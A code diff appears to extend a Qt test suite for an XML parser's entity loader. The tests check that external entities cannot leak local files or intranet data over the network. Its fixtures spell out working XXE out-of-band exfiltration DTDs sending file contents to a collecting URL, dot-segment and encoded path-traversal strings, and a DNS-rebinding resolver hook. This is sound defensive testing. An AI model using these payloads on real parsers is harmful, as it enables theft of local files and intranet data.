@@ -1,9 +1,11 @@
 #include "arbolex/om/Document.h"
 #include "arbolex/parser/DTD.h"
 #include "arbolex/parser/Entity.h"
+#include "arbolex/parser/EntityLoader.h"
 #include "arbolex/parser/XMLException.h"
 #include "arbolex/util/Name.h"
 #include "arbolex/util/StringInputStream.h"
+#include "support/LoopbackServer.h"
 
 #include <QByteArray>
 #include <QDir>
@@ -13,130 +15,38 @@
 #include <QTest>
 #include <QUrl>
 
-#include <arpa/inet.h>
-#include <netinet/in.h>
-#include <poll.h>
-#include <sys/socket.h>
-#include <unistd.h>
+#include <dlfcn.h>
+#include <netdb.h>
 
 #include <atomic>
-#include <mutex>
-#include <thread>
+#include <cstring>
 
 using namespace arbolex;
 
+// A resolver whose answer for one name moves: "moving.test" is 127.0.0.1 at
+// the first lookup, 127.0.0.2 at the second and 127.0.0.1 again after that,
+// as a server that wants a second request to reach the user's own network
+// would have it. Other names are looked up as usual.
+namespace {
+std::atomic<int> g_movingLookups{0};
+}
+
+extern "C" int getaddrinfo(const char *node, const char *service, const struct addrinfo *hints,
+                           struct addrinfo **res)
+{
+    using Lookup = int (*)(const char *, const char *, const struct addrinfo *, struct addrinfo **);
+    static const Lookup next = reinterpret_cast<Lookup>(dlsym(RTLD_NEXT, "getaddrinfo"));
+    if (node && std::strcmp(node, "moving.test") == 0)
+        node = ++g_movingLookups == 2 ? "127.0.0.2" : "127.0.0.1";
+    return next(node, service, hints, res);
+}
+
 namespace {
 
-// An http server on the loopback interface: fixed answers by path, and a
-// record of every request it got.
-class LoopbackServer
-{
-public:
-    LoopbackServer()
-    {
-        m_fd = socket(AF_INET, SOCK_STREAM, 0);
-        sockaddr_in a{};
-        a.sin_family = AF_INET;
-        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
-        a.sin_port = 0;
-        socklen_t len = sizeof a;
-        if (m_fd < 0 || bind(m_fd, reinterpret_cast<sockaddr *>(&a), sizeof a) != 0 || listen(m_fd, 16) != 0 ||
-            getsockname(m_fd, reinterpret_cast<sockaddr *>(&a), &len) != 0)
-            return;
-        m_port = ntohs(a.sin_port);
-        m_thread = std::thread([this] { run(); });
-    }
-    ~LoopbackServer()
-    {
-        m_stop = true;
-        if (m_thread.joinable())
-            m_thread.join();
-        if (m_fd >= 0)
-            close(m_fd);
-    }
-
-    int port() const { return m_port; }
-    void serve(const QByteArray &path, const QByteArray &body)
-    {
-        std::lock_guard<std::mutex> lock(m_lock);
-        m_bodies.insert(path, body);
-    }
-    void redirect(const QByteArray &path, const QByteArray &location)
-    {
-        std::lock_guard<std::mutex> lock(m_lock);
-        m_redirects.insert(path, location);
-    }
-    QList<QByteArray> requests() const
-    {
-        std::lock_guard<std::mutex> lock(m_lock);
-        return m_requests;
-    }
-    void clearRequests()
-    {
-        std::lock_guard<std::mutex> lock(m_lock);
-        m_requests.clear();
-    }
-
-private:
-    void run()
-    {
-        while (!m_stop) {
-            pollfd p{m_fd, POLLIN, 0};
-            if (poll(&p, 1, 50) <= 0)
-                continue;
-            const int c = accept(m_fd, nullptr, nullptr);
-            if (c >= 0) {
-                answer(c);
-                close(c);
-            }
-        }
-    }
-    void answer(int c)
-    {
-        QByteArray in;
-        char buf[4096];
-        while (!in.contains("\r\n\r\n")) {
-            pollfd p{c, POLLIN, 0};
-            if (poll(&p, 1, 2000) <= 0)
-                return;
-            const ssize_t n = recv(c, buf, sizeof buf, 0);
-            if (n <= 0)
-                return;
-            in.append(buf, qsizetype(n));
-        }
-        const QList<QByteArray> words = in.left(in.indexOf("\r\n")).split(' ');
-        const QByteArray target = words.value(1);
-        QByteArray out;
-        {
-            std::lock_guard<std::mutex> lock(m_lock);
-            m_requests.append(target);
-            if (m_redirects.contains(target))
-                out = "HTTP/1.0 302 Found\r\nLocation: " + m_redirects.value(target) + "\r\nContent-Length: 0\r\n\r\n";
-            else if (m_bodies.contains(target))
-                out = "HTTP/1.0 200 OK\r\nContent-Type: text/plain\r\nContent-Length: " +
-                      QByteArray::number(m_bodies.value(target).size()) + "\r\n\r\n" + m_bodies.value(target);
-            else
-                out = "HTTP/1.0 404 Not Found\r\nContent-Length: 0\r\n\r\n";
-        }
-        for (qsizetype sent = 0; sent < out.size();) {
-            const ssize_t n = send(c, out.constData() + sent, size_t(out.size() - sent), MSG_NOSIGNAL);
-            if (n <= 0)
-                return;
-            sent += n;
-        }
-    }
-
-    int m_fd = -1;
-    int m_port = 0;
-    std::thread m_thread;
-    std::atomic<bool> m_stop{false};
-    mutable std::mutex m_lock;
-    QHash<QByteArray, QByteArray> m_bodies;
-    QHash<QByteArray, QByteArray> m_redirects;
-    QList<QByteArray> m_requests;
-};
-
 const QByteArray SECRET = "TOP-SECRET-7f3a9";
+// Local text the user's own document names: it may be read and expanded,
+// but no request and no error text may carry it.
+const QByteArray NOTES = "LOCAL-NOTES-5b2d";
 
 } // namespace
 
@@ -154,11 +64,15 @@ private slots:
     void originRule();
     void readAfterParse_data();
     void readAfterParse();
+    void catalogAnswers_data();
+    void catalogAnswers();
+    void oneAddressPerName();
 
 private:
     QString fill(QString text) const
     {
         return text.replace(QLatin1String("{port}"), QString::number(m_server.port()))
+            .replace(QLatin1String("{port2}"), QString::number(m_otherPort.port()))
             .replace(QLatin1String("{dir}"), m_dir.path());
     }
     void put(const QString &name, const QByteArray &text)
@@ -179,14 +93,74 @@ private:
                               "'http://127.0.0.1:{port}/collect?d=&#37;xf;'>&#34;>&#37;xg;&#37;xx;");
     }
 
+    // A DTD that reads target as a parameter entity and sends what it read
+    // to the collecting URL of the test's server.
+    static QString sendingOut(const QString &target)
+    {
+        return QStringLiteral("<!ENTITY % file SYSTEM \"%1\">\n"
+                              "<!ENTITY % eval \"<!ENTITY &#x25; exfil SYSTEM "
+                              "'http://127.0.0.1:{port}/collect?d=%file;'>\">\n"
+                              "%eval;\n%exfil;\n<!ELEMENT d EMPTY>\n")
+            .arg(target);
+    }
+    // Text of the parse that would send %notes; out, for a DTD or module.
+    static QString sendingNotes()
+    {
+        return QStringLiteral("<!ENTITY % eval \"<!ENTITY &#x25; exfil SYSTEM "
+                              "'http://127.0.0.1:{port}/collect?d=%notes;'>\">\n"
+                              "%eval;\n%exfil;\n<!ELEMENT d EMPTY>\n");
+    }
+
     LoopbackServer m_server;
+    // the same host on another port, which nothing may reach
+    LoopbackServer m_otherPort;
+    // a proxy named in the environment, which nothing may use
+    LoopbackServer m_proxy;
     QTemporaryDir m_dir;
 };
 
 void TestEntityLoader::initTestCase()
 {
-    QVERIFY(m_server.port() > 0);
+    QVERIFY(m_server.port() > 0 && m_otherPort.port() > 0 && m_proxy.port() > 0);
     QVERIFY(m_dir.isValid());
+    // Requests go straight to the server, whatever proxy the environment
+    // names.
+    const QByteArray proxy = "http://127.0.0.1:" + QByteArray::number(m_proxy.port());
+    qputenv("http_proxy", proxy);
+    qputenv("HTTP_PROXY", proxy);
+    // A catalog of the kind a style-sheet package adds to the system's: it
+    // rewrites http prefixes to a local folder, directly and through a
+    // delegated catalog, and hands the rest to the system catalog. The
+    // catalog is read once, at the first parse.
+    QVERIFY(QDir(m_dir.path()).mkpath(QStringLiteral("pkg/sub")));
+    put(QStringLiteral("catalog.xml"),
+        fill(QStringLiteral(
+                 "<?xml version=\"1.0\"?>\n"
+                 "<catalog xmlns=\"urn:oasis:names:tc:entity:xmlns:xml:catalog\">\n"
+                 "  <rewriteSystem systemIdStartString=\"http://rewrite.test/sys/\" rewritePrefix=\"file://{dir}/pkg/\"/>\n"
+                 "  <rewriteURI uriStartString=\"http://rewrite.test/uri/\" rewritePrefix=\"file://{dir}/pkg/\"/>\n"
+                 "  <delegateSystem systemIdStartString=\"http://delegate.test/\" catalog=\"file://{dir}/delegated.xml\"/>\n"
+                 "  <nextCatalog catalog=\"file:///etc/xml/catalog\"/>\n"
+                 "</catalog>\n"))
+            .toUtf8());
+    put(QStringLiteral("delegated.xml"),
+        fill(QStringLiteral(
+                 "<?xml version=\"1.0\"?>\n"
+                 "<catalog xmlns=\"urn:oasis:names:tc:entity:xmlns:xml:catalog\">\n"
+                 "  <rewriteSystem systemIdStartString=\"http://delegate.test/\" rewritePrefix=\"file://{dir}/pkg/\"/>\n"
+                 "</catalog>\n"))
+            .toUtf8());
+    qputenv("XML_CATALOG_FILES", QUrl::fromLocalFile(m_dir.filePath(QStringLiteral("catalog.xml"))).toEncoded());
+    put(QStringLiteral("pkg/uri.ent"), "<!ATTLIST d a CDATA #IMPLIED>\n");
+    put(QStringLiteral("pkg/delegated.ent"), "<!ATTLIST d b CDATA #IMPLIED>\n");
+    put(QStringLiteral("pkg/sub/mod.ent"), "<!ELEMENT d EMPTY>\n");
+    put(QStringLiteral("notes.ent"), NOTES);
+    put(QStringLiteral("net-module.dtd"),
+        fill(QStringLiteral("<!ENTITY % notes SYSTEM \"notes.ent\">\n"
+                            "<!ENTITY % m SYSTEM \"http://127.0.0.1:{port}/send-notes.mod\">\n%m;\n"))
+            .toUtf8());
+    put(QStringLiteral("net-modules.dtd"),
+        fill(QStringLiteral("<!ENTITY % base SYSTEM \"http://127.0.0.1:{port}/base.mod\">\n%base;\n")).toUtf8());
     put(QStringLiteral("secret.txt"), SECRET);
     put(QStringLiteral("part.xml"), "<?xml version=\"1.0\" encoding=\"ISO-8859-1\"?>\n<p>caf\xE9</p>\n");
     put(QStringLiteral("local.dtd"), "<!ENTITY % mod SYSTEM \"mod.ent\">\n%mod;\n");
@@ -277,6 +251,30 @@ void TestEntityLoader::initTestCase()
     serve("/sysid.mod", QStringLiteral("<!ENTITY % sys '\"file://{dir}/secret.txt\"'>\n"));
     serve("/more.mod", QStringLiteral("<!ELEMENT e EMPTY>\n"));
     serve("/extra.mod", QStringLiteral("<!ATTLIST e n CDATA #IMPLIED>\n"));
+
+    // Catalog answers: rewritten prefixes lead out of their folder with dot
+    // segments, written or encoded.
+    const QString ways[] = {"http://rewrite.test/sys/", "http://rewrite.test/uri/", "http://delegate.test/"};
+    const QString steps[] = {"../secret.txt", "..%2fsecret.txt", "%2e%2e/secret.txt", ".%2E%2Fsecret.txt",
+                             "sub/../../secret.txt"};
+    for (int w = 0; w < 3; ++w)
+        for (int i = 0; i < 5; ++i)
+            serve(QStringLiteral("/rewrite-%1-%2.dtd").arg(w).arg(i).toUtf8().constData(), sendingOut(ways[w] + steps[i]));
+    serve("/uses-rewrite.dtd", QStringLiteral("<!ENTITY % a SYSTEM \"http://rewrite.test/sys/sub/mod.ent\">\n%a;\n"
+                                              "<!ENTITY % b SYSTEM \"http://rewrite.test/uri/uri.ent\">\n%b;\n"
+                                              "<!ENTITY % c SYSTEM \"http://delegate.test/delegated.ent\">\n%c;\n"));
+    // local text in a request
+    serve("/send-notes.dtd", sendingNotes());
+    serve("/send-notes.mod", sendingNotes());
+    // an http DTD that a local internal subset customises
+    serve("/customised.dtd", QStringLiteral("<!ENTITY % local.inline \"\">\n"
+                                            "<!ELEMENT d (#PCDATA %local.inline;)*>\n<!ELEMENT note (#PCDATA)>\n"
+                                            "<!ENTITY % more SYSTEM \"more.mod\">\n%more;\n"));
+    // the origin is scheme, host and port
+    serve("/other-port.dtd", QStringLiteral("<!ENTITY % mod SYSTEM \"http://127.0.0.1:{port2}/mod.ent\">\n%mod;\n"));
+    m_otherPort.serve("/mod.ent", "<!ELEMENT d EMPTY>\n");
+    m_otherPort.serve("/hop-target.dtd", "<!ELEMENT d EMPTY>\n");
+    m_server.redirect("/hop-port", fill(QStringLiteral("http://127.0.0.1:{port2}/hop-target.dtd")).toUtf8());
 }
 
 void TestEntityLoader::originRule_data()
@@ -307,9 +305,16 @@ void TestEntityLoader::originRule_data()
     QTest::newRow("a module on another host")
         << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/other-host.dtd\"><d/>" << local << "dtd2"
         << QStringList{"/other-host.dtd"} << QStringList{"/mod.ent"};
-    QTest::newRow("a module on the host a redirect left")
-        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/hop\"><d/>" << local << "dtd2"
-        << QStringList{"/hop", "/hop-target.dtd"} << QStringList{"/mod.ent"};
+    // a redirect is followed on its origin only
+    QTest::newRow("a DTD that redirects to another host")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/hop\"><d/>" << local << "dtd1"
+        << QStringList{"/hop"} << QStringList{"/hop-target.dtd", "/mod.ent"};
+    QTest::newRow("a DTD that redirects to another port")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/hop-port\"><d/>" << local << "dtd1"
+        << QStringList{"/hop-port"} << QStringList{};
+    QTest::newRow("a module on another port of the DTD's host")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/other-port.dtd\"><d/>" << local << "dtd2"
+        << QStringList{"/other-port.dtd"} << QStringList{};
     QTest::newRow("a local modular DTD, its entity in content")
         << "<!DOCTYPE d SYSTEM \"local.dtd\"><d>&secret;</d>" << local << "" << QStringList{} << QStringList{};
     QTest::newRow("a document read over http, an entity naming a local file")
@@ -318,6 +323,55 @@ void TestEntityLoader::originRule_data()
     QTest::newRow("a document read over http, its DTD a local file")
         << "<!DOCTYPE d SYSTEM \"file://{dir}/local.dtd\"><d/>" << remote << "dtd1" << QStringList{}
         << QStringList{};
+    // only a file: place, or none, is local
+    for (const char *scheme : {"https", "ftp"}) {
+        const QString place = QStringLiteral("%1://127.0.0.1:{port}/doc.xml").arg(QLatin1String(scheme));
+        QTest::addRow("a document read over %s, an entity naming a local file", scheme)
+            << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM \"file://{dir}/secret.txt\">]>"
+               "<d>&secret;</d>"
+            << place << "invalid" << QStringList{} << QStringList{};
+        QTest::addRow("a document read over %s, its DTD a local file", scheme)
+            << "<!DOCTYPE d SYSTEM \"file://{dir}/local.dtd\"><d/>" << place << "dtd1" << QStringList{}
+            << QStringList{};
+    }
+
+    // The catalog's answer is judged, not the question: a rewritten prefix
+    // followed by dot segments, written or encoded, leads out of the
+    // catalog's folder to a local file, which network text may not read.
+    const char *ways[] = {"rewriteSystem", "rewriteURI", "delegateSystem"};
+    const char *steps[] = {"dots", "an encoded slash", "encoded dots", "an encoded dot and slash", "dots after a folder"};
+    for (int w = 0; w < 3; ++w)
+        for (int i = 0; i < 5; ++i)
+            QTest::addRow("exfiltration: a catalog's %s with %s", ways[w], steps[i])
+                << QStringLiteral("<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/rewrite-%1-%2.dtd\"><d/>").arg(w).arg(i)
+                << local << "dtd2" << QStringList{QStringLiteral("/rewrite-%1-%2.dtd").arg(w).arg(i)}
+                << QStringList{"/collect"};
+    QTest::newRow("modules the catalog rewrites to its folder, for an http DTD")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/uses-rewrite.dtd\"><d a=\"1\" b=\"2\"/>" << local << ""
+        << QStringList{"/uses-rewrite.dtd"} << QStringList{};
+
+    // No request carries local text: not a local file's, read for a module
+    // of the internal subset, nor the internal subset's own.
+    QTest::newRow("exfiltration: an http DTD expands a local file the internal subset names")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/send-notes.dtd\" [<!ENTITY % notes SYSTEM \"notes.ent\">]><d/>"
+        << local << "dtd2" << QStringList{"/send-notes.dtd"} << QStringList{"/collect"};
+    QTest::newRow("exfiltration: an http DTD expands an entity of the internal subset")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/send-notes.dtd\" [<!ENTITY % notes \"LOCAL-NOTES-5b2d\">]><d/>"
+        << local << "dtd2" << QStringList{"/send-notes.dtd"} << QStringList{"/collect"};
+    QTest::newRow("exfiltration: an http module expands a local file its local DTD names")
+        << "<!DOCTYPE d SYSTEM \"net-module.dtd\"><d/>" << local << "dtd2" << QStringList{"/send-notes.mod"}
+        << QStringList{"/collect"};
+    QTest::newRow("exfiltration: the same, the DTD read on its own")
+        << "dtd:net-module.dtd" << local << "dtd2" << QStringList{"/send-notes.mod"} << QStringList{"/collect"};
+    QTest::newRow("an http DTD that a local internal subset customises")
+        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/customised.dtd\" [<!ENTITY % local.inline \"|note\">]>"
+           "<d>t<note>n</note></d>"
+        << local << "" << QStringList{"/customised.dtd", "/more.mod"} << QStringList{};
+    QTest::newRow("a local DTD with http modules that have modules of their own")
+        << "<!DOCTYPE d SYSTEM \"net-modules.dtd\"><d><e/></d>" << local << ""
+        << QStringList{"/base.mod", "/more.mod"} << QStringList{};
+    QTest::newRow("the same, the DTD read on its own")
+        << "dtd:net-modules.dtd" << local << "" << QStringList{"/base.mod", "/more.mod"} << QStringList{};
     const QString docbook = QStringLiteral("<!DOCTYPE article PUBLIC \"-//OASIS//DTD DocBook XML V4.5//EN\" "
                                            "\"http://www.oasis-open.org/docbook/xml/4.5/docbookx.dtd\"");
     QTest::newRow("exfiltration: markup in character references, expanded by DocBook for a document over http")
@@ -360,6 +414,19 @@ void TestEntityLoader::originRule_data()
     QTest::newRow("DocBook 4.5 from the catalog, for a local document")
         << docbook + "><article><title>T</title><para>&eacute; &mdash;</para></article>" << local << ""
         << QStringList{} << QStringList{};
+    // the same by their usual system identifiers alone
+    for (const QString &place : {local, remote}) {
+        const char *where = place == local ? "a local document" : "a document over http";
+        QTest::addRow("DocBook 4.5 by its system identifier, for %s", where)
+            << "<!DOCTYPE article SYSTEM \"http://www.oasis-open.org/docbook/xml/4.5/docbookx.dtd\">"
+               "<article><title>T</title><para>&eacute; &mdash;</para></article>"
+            << place << "" << QStringList{} << QStringList{};
+        QTest::addRow("XHTML 1.0 by its system identifier, for %s", where)
+            << "<!DOCTYPE html SYSTEM \"http://www.w3.org/TR/xhtml1/DTD/xhtml1-strict.dtd\">"
+               "<html xmlns=\"http://www.w3.org/1999/xhtml\"><head><title>T</title></head>"
+               "<body><p>&eacute;&hearts;&euro;</p></body></html>"
+            << place << "" << QStringList{} << QStringList{};
+    }
     // only the loader itself writes the mark a refused entity keeps
     QTest::newRow("a document read over http, its DTD named with the verdict mark")
         << "<!DOCTYPE d SYSTEM \"arbolex-judged:0:l:file://{dir}/local.dtd\"><d/>" << remote << "dtd1"
@@ -378,13 +445,18 @@ void TestEntityLoader::originRule()
     QFETCH(QStringList, notAsked);
     QFETCH(QString, outcome);
     m_server.clearRequests();
+    m_otherPort.clearRequests();
 
     DocumentRef d = makeRef<Document>();
     StringInputStream in(fill(document));
     QString ended;
     QStringList texts;
     try {
-        d->parse(in, QUrl(fill(base)), false);
+        // "dtd:" and a file name: the DTD is read on its own
+        if (document.startsWith(QLatin1String("dtd:")))
+            d->parse(QUrl::fromLocalFile(m_dir.filePath(document.mid(4))));
+        else
+            d->parse(in, QUrl(fill(base)), false);
         ended = d->getErrorMsg().isEmpty() ? QString() : QStringLiteral("invalid");
     } catch (const DTDErrorException &e) {
         ended = QStringLiteral("dtd%1").arg(e.getKind());
@@ -404,10 +476,12 @@ void TestEntityLoader::originRule()
     QVERIFY2(ended == outcome, qPrintable(ended + QLatin1String(": ") + texts.join(QLatin1String(" | "))));
 
     const QList<QByteArray> requests = m_server.requests();
-    for (const QByteArray &r : requests)
-        QVERIFY2(!r.contains(SECRET) && !QByteArray::fromPercentEncoding(r).contains(SECRET), r.constData());
-    for (const QString &t : texts)
-        QVERIFY2(!t.contains(QString::fromLatin1(SECRET)), qPrintable(t));
+    for (const QByteArray &marker : {SECRET, NOTES}) {
+        for (const QByteArray &r : requests)
+            QVERIFY2(!r.contains(marker) && !QByteArray::fromPercentEncoding(r).contains(marker), r.constData());
+        for (const QString &t : texts)
+            QVERIFY2(!t.contains(QString::fromLatin1(marker)), qPrintable(t));
+    }
     auto askedFor = [&](const QString &path) {
         for (const QByteArray &r : requests)
             if (r == path.toUtf8() || r.startsWith(path.toUtf8() + '?'))
@@ -418,6 +492,8 @@ void TestEntityLoader::originRule()
         QVERIFY2(askedFor(p), qPrintable(p));
     for (const QString &p : notAsked)
         QVERIFY2(!askedFor(p), qPrintable(p));
+    QCOMPARE(m_otherPort.requests(), QList<QByteArray>());
+    QCOMPARE(m_proxy.requests(), QList<QByteArray>());
 }
 
 // The text of an external entity read again after the parse (as DTD
@@ -460,6 +536,9 @@ void TestEntityLoader::readAfterParse_data()
     QTest::newRow("a system identifier with a space in a local document")
         << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM \"{dir}/a secret.txt\">]><d>&secret;</d>" << local
         << "secret" << "" << "not a URI";
+    QTest::newRow("a local file named by a document read over https")
+        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY secret SYSTEM \"file://{dir}/secret.txt\">]><d>&secret;</d>"
+        << "https://127.0.0.1:{port}/doc.xml" << "secret" << "" << "may not name a local file";
     QTest::newRow("a relative reference in a document without a place")
         << "<!DOCTYPE d [<!ELEMENT d ANY><!ENTITY part SYSTEM \"part.xml\">]><d>&part;</d>" << "" << "part" << ""
         << "cannot resolve";
@@ -491,6 +570,72 @@ void TestEntityLoader::readAfterParse()
     QVERIFY2(reason.contains(why), qPrintable(reason));
     QVERIFY(!reason.contains(QString::fromLatin1(SECRET)));
     QCOMPARE(m_server.requests(), QList<QByteArray>());
+}
+
+// What the catalog answers is catalog text only when it is a local file
+// whose path, as the read opens it, has no dot segment.
+void TestEntityLoader::catalogAnswers_data()
+{
+    QTest::addColumn<QString>("answer");
+    QTest::addColumn<bool>("catalogText");
+    QTest::newRow("a file URL") << "file:///usr/share/xml/docbook/schema/dtd/4.5/docbookx.dtd" << true;
+    QTest::newRow("a path") << "/usr/share/xml/xhtml/schema/dtd/1.0/xhtml1-strict.dtd" << true;
+    QTest::newRow("an encoded letter") << "file:///usr/share/xml/a%20b.dtd" << true;
+    QTest::newRow("a dot in a name") << "file:///usr/share/xml/..dtd/a.dtd" << true;
+    QTest::newRow("dots") << "file:///usr/share/xml/../../../tmp/secret.txt" << false;
+    QTest::newRow("a dot") << "file:///usr/share/xml/./x.dtd" << false;
+    QTest::newRow("an encoded slash") << "file:///usr/share/xml/..%2f..%2ftmp/secret.txt" << false;
+    QTest::newRow("encoded dots") << "file:///usr/share/xml/%2e%2e/secret.txt" << false;
+    QTest::newRow("dots ending the path") << "file:///usr/share/xml/.." << false;
+    QTest::newRow("a path with dots") << "/usr/share/xml/../../etc/passwd" << false;
+    QTest::newRow("http") << "http://www.oasis-open.org/docbook/xml/4.5/docbookx.dtd" << false;
+    QTest::newRow("another scheme") << "ftp://example.test/x.dtd" << false;
+    QTest::newRow("relative") << "docbookx.dtd" << false;
+}
+
+void TestEntityLoader::catalogAnswers()
+{
+    QFETCH(QString, answer);
+    QFETCH(bool, catalogText);
+    QCOMPARE(EntityLoader::isCatalogText(answer), catalogText);
+    // what the network may name through the catalog: catalog text, or what
+    // its own origin serves
+    const auto net = EntityLoader::Trust::network(QStringLiteral("http://www.oasis-open.org:80"));
+    const EntityLoader::Verdict v =
+        EntityLoader::judge(net, EntityLoader::PARAMETER_ENTITY, QStringLiteral("http://elsewhere.test/x.dtd"), answer);
+    const bool sameOrigin = answer.startsWith(QLatin1String("http://www.oasis-open.org/"));
+    QCOMPARE(v == EntityLoader::READ, catalogText || sameOrigin);
+}
+
+// Within one parse a host name is looked up once: every request to it goes
+// to the address of the first, even when the name moves meanwhile (here to
+// a server "inside the user's network", which must see no request).
+void TestEntityLoader::oneAddressPerName()
+{
+    LoopbackServer inside("127.0.0.2", m_server.port());
+    QVERIFY(inside.port() == m_server.port());
+    inside.serve("/intra/data.txt", "INTRANET-7c1e");
+    m_server.serve("/rb.dtd", fill(QStringLiteral("<!ENTITY % data SYSTEM \"http://moving.test:{port}/intra/data.txt\">\n"
+                                                  "<!ENTITY % eval \"<!ENTITY &#x25; exfil SYSTEM "
+                                                  "'http://moving.test:{port}/collect?d=%data;'>\">\n"
+                                                  "%eval;\n%exfil;\n<!ELEMENT d EMPTY>\n"))
+                                      .toUtf8());
+    m_server.clearRequests();
+    g_movingLookups = 0;
+    DocumentRef d = makeRef<Document>();
+    StringInputStream in(fill(QStringLiteral("<!DOCTYPE d SYSTEM \"http://moving.test:{port}/rb.dtd\"><d/>")));
+    try {
+        d->parse(in, QUrl::fromLocalFile(m_dir.filePath(QStringLiteral("doc.xml"))), false);
+    } catch (const XMLException &) {
+        // the module is not found where the DTD was read
+    }
+    QVERIFY(g_movingLookups >= 1); // the name was looked up here
+    QCOMPARE(inside.requests(), QList<QByteArray>());
+    const QList<QByteArray> requests = m_server.requests();
+    QVERIFY(requests.contains("/rb.dtd"));
+    for (const QByteArray &r : requests)
+        QVERIFY2(!r.contains("INTRANET"), r.constData());
+    QCOMPARE(m_proxy.requests(), QList<QByteArray>());
 }
 
 QTEST_GUILESS_MAIN(TestEntityLoader)
